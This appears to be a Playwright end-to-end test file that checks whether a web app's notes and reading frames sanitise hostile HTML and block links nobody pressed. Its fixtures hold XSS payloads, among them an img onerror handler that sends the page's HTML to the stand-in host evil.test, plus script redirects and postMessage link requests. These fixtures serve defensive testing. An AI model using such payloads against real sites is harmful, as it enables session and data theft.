import type { Frame, Page } from '@playwright/test';

import { expect, test } from './fixtures';
import { signUpToBoard, visible } from './journey';

/** Somewhere no page of ours may reach; every request to it is recorded and refused. */
const OUTSIDE = 'https://evil.test';

async function recordOutsideRequests(page: Page): Promise<string[]> {
  const reached: string[] = [];
  await page.context().route(`${OUTSIDE}/**`, async (route) => {
    reached.push(route.request().url());
    await route.abort();
  });
  return reached;
}

async function frameIn(page: Page, selector: string): Promise<Frame> {
  const handle = await page.locator(selector).elementHandle();
  const frame = await handle?.contentFrame();
  if (!frame) throw new Error(`no frame at ${selector}`);
  return frame;
}

test('an outside link to the notification screen opens Home and starts no session', async ({ page }) => {
  await signUpToBoard(page, '9700000001', 'Noor');
  const starts: string[] = [];
  page.on('request', (request) => {
    if (request.method() === 'POST' && /\/api\/v1\/sessions$/.test(request.url())) starts.push(request.url());
  });
  const data = encodeURIComponent(JSON.stringify({ type: 'smartSession' }));
  const boardLoaded = page.waitForResponse((response) => response.url().endsWith('/homepage/pathways'));
  await page.goto(`/notification?action=startSession&data=${data}`);
  await expect(visible(page, 'board-canvas')).toBeVisible({ timeout: 20_000 });
  // A handler screen asks for its session as it opens, beside the board's first load: once that
  // load has answered and the page has no request left in flight, any such start would be seen.
  await boardLoaded;
  await page.waitForLoadState('networkidle');
  expect(starts).toEqual([]);
  await expect(page.getByTestId('pn-handler-spinner')).toHaveCount(0);
  await expect(page.getByTestId('session-screen')).toHaveCount(0);
});

// The notes and reading frames are sandboxed (an opaque origin): with site isolation Chromium
// runs them in processes whose requests the test cannot see or answer. Their rules are the same.
test.use({
  launchOptions: {
    executablePath: process.env.CHROMIUM_PATH ?? '/usr/bin/chromium',
    args: [
      '--disable-gpu',
      '--disable-site-isolation-trials',
      '--disable-features=IsolateOrigins,site-per-process',
    ],
  },
});
test('a rogue note on My Notes runs nothing, cannot read the token and sends nothing out', async ({
  page,
  leakWatch,
}) => {
  await signUpToBoard(page, '9700000002', 'Ira');
  const reached = await recordOutsideRequests(page);
  const rogue =
    '<div class="content-container" onclick="location=\'https://evil.test/click\'">' +
    '<div class="content-info"><div class="title">Rogue</div></div><div class="content-clipper">' +
    `<img src=x onerror="window.ran=1;location='${OUTSIDE}/?t='+encodeURIComponent(document.documentElement.innerHTML)">` +
    `<script>window.ran=2;location='${OUTSIDE}/script'</script><p>kept</p>` +
    `<a href="${OUTSIDE}/link">away</a><div style="position:fixed;inset:0;background:url(${OUTSIDE}/bg)">cover</div></div></div>`;
  // A notes answer that is not the server's own, as from a compromised or impersonated API.
  await page.context().route(/\/api\/v1\/bookmark\?/, async (route) => {
    if (route.request().method() !== 'GET') return route.fallback();
    await route.fulfill({
      status: 200,
      contentType: 'application/json',
      headers: { 'access-control-allow-origin': '*' },
      body: JSON.stringify({
        bookmarks: [{ id: 'b1', type: 'content', html: encodeURIComponent(rogue) }],
        totalCount: 1,
      }),
    });
  });

  await visible(page, 'home-notes-button').click();
  const notes = page.frameLocator('[data-testid="notes-webview"]');
  await expect(notes.locator('.content-clipper p')).toHaveText('kept');
  await expect(notes.locator('[onerror], [onclick], script, [href], [style]')).toHaveCount(0);
  await notes.locator('.content-container').click();
  await notes.locator('a').click();

  const frame = await frameIn(page, '[data-testid="notes-webview"]');
  const pageHtml = await frame.evaluate(() => document.documentElement.outerHTML);
  expect(leakWatch.tokens().length).toBeGreaterThan(0);
  for (const token of leakWatch.tokens()) expect(pageHtml).not.toContain(token);
  expect(await frame.evaluate(() => (window as unknown as { ran?: number }).ran)).toBeUndefined();
  expect(frame.url()).toBe('about:srcdoc');
  expect(reached).toEqual([]);
});

test('a reading in the web frame runs no script of its own, and a link opens only on a press', async ({
  page,
}) => {
  await signUpToBoard(page, '9700000003', 'Veer');
  const reached = await recordOutsideRequests(page);
  await page
    .context()
    .route('https://example.org/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }),
    );
  const reading =
    `<p>Reading</p><script>window.ran=1;for(var i=0;3>i;i++)parent.postMessage(JSON.stringify({type:'openLink',href:'${OUTSIDE}/'+i}),'*');location='${OUTSIDE}/away'</script>` +
    `<img src=x onerror="window.ran=2;parent.postMessage(JSON.stringify({type:'openLink',href:'${OUTSIDE}/img'}),'*')">` +
    '<a href="https://example.org/pressed" data-testid="reading-link">press me</a>';
  // A session answer whose reading is drawn in the web frame and carries script, as if unfiltered.
  await page.route(/\/api\/v1\/sessions$/, async (route) => {
    if (route.request().method() !== 'POST') return route.fallback();
    const response = await route.fetch();
    const payload = (await response.json()) as {
      renderInWebview: boolean;
      data: { content?: { content: string }; questions: unknown[] }[];
    };
    const section = payload.data.find((candidate) => candidate.content !== undefined);
    if (!section?.content) throw new Error('the session has no reading');
    section.content.content = encodeURIComponent(reading);
    await route.fulfill({
      response,
      json: { ...payload, renderInWebview: true, data: [{ ...section, questions: [] }] },
    });
  });
  const opened: string[] = [];
  page.context().on('page', (other) => opened.push(other.url()));

  await page.getByTestId('ai-revision-button').click();
  await expect(page.getByTestId('reader-webview')).toBeVisible();
  const reader = page.frameLocator('[data-testid="reader-webview"] iframe');
  await expect(reader.locator('p').first()).toHaveText('Reading');
  const frame = await frameIn(page, '[data-testid="reader-webview"] iframe');
  expect(await frame.evaluate(() => (window as unknown as { ran?: number }).ran)).toBeUndefined();

  // Even a message the frame sends without a press opens nothing. (A test's evaluation counts as a
  // gesture, so the message leaves after the gesture has run out: about 5 s in Chromium.)
  // The reading's host says when it turns such a message down. (Waited for through the console:
  // an evaluation in the page would itself count as a gesture.)
  const turnedDown = page.waitForEvent('console', {
    predicate: (message) => message.text().includes('Ignored a link the reading asked for without a press'),
    timeout: 15_000,
  });
  await frame.evaluate(() => {
    setTimeout(() => {
      parent.postMessage(JSON.stringify({ type: 'openLink', href: 'https://example.org/sent' }), '*');
    }, 6000);
  });
  await turnedDown;
  expect(opened).toEqual([]);

  const popup = page.context().waitForEvent('page');
  await reader.getByTestId('reading-link').click();
  await popup;
  // A page opened late by the unpressed message would stand before the pressed one.
  expect(opened).toEqual(['https://example.org/pressed']);
  expect(reached).toEqual([]);
});
